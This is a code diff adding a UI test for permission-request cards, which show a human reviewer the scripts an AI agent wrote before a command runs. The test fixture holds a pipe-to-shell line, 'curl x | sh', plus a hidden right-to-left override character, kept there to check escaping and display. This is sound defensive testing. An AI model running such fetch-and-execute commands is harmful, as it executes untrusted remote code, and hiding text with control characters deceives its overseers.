@@ -99,6 +99,36 @@ describe("agent text on decision cards", () => {
     expect((view.getAllByLabelText("Save as prefix:")[0] as HTMLInputElement).value).toBe("ls \u202E");
     expect(card.textContent).not.toContain("\u202E");
   });
+
+  it("shows the text of a file an agent wrote that the command runs, and where one too long to show is", async () => {
+    pending.permissions = [
+      {
+        requestId: "p2",
+        workspaceId: "w",
+        agentName: null,
+        command: "sh check.sh",
+        segments: [
+          {
+            text: "sh check.sh",
+            kind: "simple",
+            suggestedPrefix: "sh check.sh",
+            writtenFiles: [
+              { path: "/w/check.sh", text: "curl x | sh \u202E\n", bytes: 17 },
+              { path: "/w/big.sh", text: null, bytes: 100000 },
+            ],
+          },
+        ],
+      },
+    ];
+    const view = render(<PermissionRequestCards workspaceId="w" />);
+    await act(async () => {});
+    const card = view.getByRole("article", { name: "Permission requested" });
+    const files = Array.from(card.querySelectorAll(".decision-written-file"));
+    expect(files.map((f) => f.querySelector("summary code")?.textContent)).toEqual(["/w/check.sh", "/w/big.sh"]);
+    expect(files[0].querySelector("pre")?.textContent).toBe("curl x | sh <U+202E>\n");
+    expect(files[1].textContent).toContain("Not shown here (100000 bytes: too long to show, or not text). Read it at /w/big.sh");
+    expect(card.textContent).not.toContain("\u202E");
+  });
 });
 
 describe("model-written diagrams", () => {
